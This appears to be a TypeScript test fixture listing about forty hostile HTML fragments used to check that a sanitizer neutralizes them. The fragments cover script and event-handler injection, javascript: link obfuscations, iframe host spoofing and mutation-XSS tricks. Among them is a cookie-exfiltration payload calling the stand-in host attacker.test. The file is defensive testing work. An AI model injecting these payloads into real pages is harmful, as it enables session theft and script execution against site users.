// Markup a hostile or broken service could send. Each payload that gets to run calls
// top.__hit(<its id>), opens a dialog, or asks an outside host for something; the tests
// render them with and without the sanitizer and count what fires.

export const OUTSIDE = 'https://attacker.test';

/**
 * One test case: a fragment to render and the name under which its effect is counted. Payloads
 * that open a dialog or ask an outside host report no id of their own.
 */
export interface HostilePayload {
  /**
   * Must be unique, as it is what ties a recorded hit back to its payload. Where the markup calls
   * `hit`, the same id is written again there, so rename both together.
   */
  id: string;
  /**
   * Inserted as it stands, so odd nesting and unclosed tags are part of the case and must not be
   * tidied. In 'mxss-noscript', for example, the closing tag sits inside an attribute value: a
   * parser with scripting on reads the content of noscript as raw text and ends it there, while
   * one with scripting off sees only an attribute.
   */
  html: string;
}

/**
 * Returns the call as source text; nothing runs here. `top` is the outermost window, so a payload
 * inside a frame reports to the same counter as one in the page itself. The id is put between
 * single quotes unescaped, and the result lands in double-quoted and even unquoted attributes, so
 * ids must stay free of quotes, spaces and angle brackets. The ones below use only lower-case
 * letters and hyphens.
 */
const hit = (id: string) => `top.__hit('${id}')`;

/**
 * The entries up to the links act on rendering or loading, except the form, which needs
 * submitting. Several differ only in how an address is spelled. In 'iframe-userinfo' the familiar
 * name stands before the @ and is user information, so the host is what follows; in
 * 'iframe-lookalike-host' it is merely the start of a longer host name. Comparing the beginning of
 * the address would accept either. The link variants all come down to the javascript scheme:
 * browsers ignore its case, decode &#106; to j, drop the tab written as &#9; and trim leading
 * spaces and control characters.
 */
export const HOSTILE_PAYLOADS: readonly HostilePayload[] = [
  { id: 'script', html: `<script>${hit('script')}</script>` },
  { id: 'script-src', html: `<script src="${OUTSIDE}/x.js"></script>` },
  { id: 'img-onerror', html: `<img src="x" onerror="${hit('img-onerror')}">` },
  { id: 'img-onerror-dialog', html: `<img src="x" onerror="alert('img')">` },
  { id: 'img-onerror-exfil', html: `<img src="x" onerror="new Image().src='${OUTSIDE}/exfil?c='+document.cookie">` },
  { id: 'svg-onload', html: `<svg onload="${hit('svg-onload')}"></svg>` },
  { id: 'svg-animate', html: `<svg><animate onbegin="${hit('svg-animate')}" attributeName="x" dur="1s"></animate></svg>` },
  { id: 'details-ontoggle', html: `<details open ontoggle="${hit('details-ontoggle')}"><summary>more</summary>x</details>` },
  { id: 'input-autofocus', html: `<input autofocus onfocus="${hit('input-autofocus')}">` },
  { id: 'audio-onerror', html: `<audio src="x" onerror="${hit('audio-onerror')}"></audio>` },
  { id: 'video-source-onerror', html: `<video><source src="x" onerror="${hit('video-source-onerror')}"></video>` },
  { id: 'body-onload', html: `<body onload="${hit('body-onload')}">text</body>` },
  { id: 'marquee-onstart', html: `<marquee onstart="${hit('marquee-onstart')}">news</marquee>` },
  { id: 'iframe-javascript', html: `<iframe src="javascript:${hit('iframe-javascript')}"></iframe>` },
  { id: 'iframe-srcdoc', html: `<iframe srcdoc="<script>${hit('iframe-srcdoc')}</script>"></iframe>` },
  { id: 'iframe-allowed-src-with-srcdoc', html: `<iframe src="https://www.youtube.com/embed/x" srcdoc="<script>${hit('iframe-allowed-src-with-srcdoc')}</script>"></iframe>` },
  { id: 'iframe-data', html: `<iframe src="data:text/html,<script>alert('data-frame')</script>"></iframe>` },
  { id: 'iframe-outside', html: `<iframe src="${OUTSIDE}/frame"></iframe>` },
  { id: 'iframe-lookalike-host', html: `<iframe src="https://www.youtube.com.attacker.test/embed/lookalike"></iframe>` },
  { id: 'iframe-protocol-relative', html: `<iframe src="//attacker.test/frame2"></iframe>` },
  { id: 'iframe-userinfo', html: `<iframe src="https://www.youtube.com@attacker.test/embed/userinfo"></iframe>` },
  { id: 'object-javascript', html: `<object data="javascript:${hit('object-javascript')}"></object>` },
  { id: 'object-outside', html: `<object data="${OUTSIDE}/o.swf"></object>` },
  { id: 'embed-outside', html: `<embed src="${OUTSIDE}/e.swf">` },
  { id: 'style-import', html: `<style>@import '${OUTSIDE}/import.css';</style>` },
  { id: 'style-attribute', html: `<div style="background:url(${OUTSIDE}/bg.png)">text</div>` },
  { id: 'link-stylesheet', html: `<link rel="stylesheet" href="${OUTSIDE}/l.css">` },
  { id: 'form-action', html: `<form action="${OUTSIDE}/steal"><input name="q" value="1"><button>Send</button></form>` },
  { id: 'mxss-noscript', html: `<noscript><p title="</noscript><img src=x onerror=${hit('mxss-noscript')}>">` },
  { id: 'mxss-math-style', html: `<math><mtext><table><mglyph><style><img src=x onerror=${hit('mxss-math-style')}></style></mglyph></table></mtext></math>` },
  { id: 'mxss-svg-style', html: `<svg><style><img src=x onerror=${hit('mxss-svg-style')}></style></svg>` },
  // Links run only when tapped; the tests tap them.
  { id: 'a-javascript', html: `<a href="javascript:${hit('a-javascript')}">tap</a>` },
  { id: 'a-javascript-mixed-case', html: `<a href="JaVaScRiPt:${hit('a-javascript-mixed-case')}">tap</a>` },
  { id: 'a-javascript-entities', html: `<a href="&#106;avascript:${hit('a-javascript-entities')}">tap</a>` },
  { id: 'a-javascript-tab', html: `<a href="java&#9;script:${hit('a-javascript-tab')}">tap</a>` },
  { id: 'a-javascript-leading-space', html: `<a href=" &#14; javascript:${hit('a-javascript-leading-space')}">tap</a>` },
  { id: 'a-vbscript', html: `<a href="vbscript:msgbox(1)">tap</a>` },
  { id: 'a-data', html: `<a href="data:text/html,<script>alert('data-link')</script>">tap</a>` },
  { id: 'a-onclick', html: `<a onclick="${hit('a-onclick')}">tap</a>` },
  { id: 'span-onclick', html: `<span onclick="${hit('span-onclick')}">tap</span>` },
  { id: 'svg-a-xlink', html: `<svg><a xlink:href="javascript:${hit('svg-a-xlink')}"><text x="10" y="20">tap</text></a></svg>` },
];

/** Harmless markup that must come through unchanged in meaning. */
export const HARMLESS_HTML =
  '<p>Dear <strong>partner</strong>, <em>welcome</em>.</p>' +
  '<ul><li>one</li><li>two</li></ul>' +
  '<p><a href="https://www.kalmora.example/promo">promo</a> <a href="mailto:help@kalmora.example">mail</a></p>' +
  '<p><img src="/uploads/banners/banner-1.png" alt="banner"></p>' +
  '<iframe src="https://www.youtube.com/embed/abc123"></iframe>';
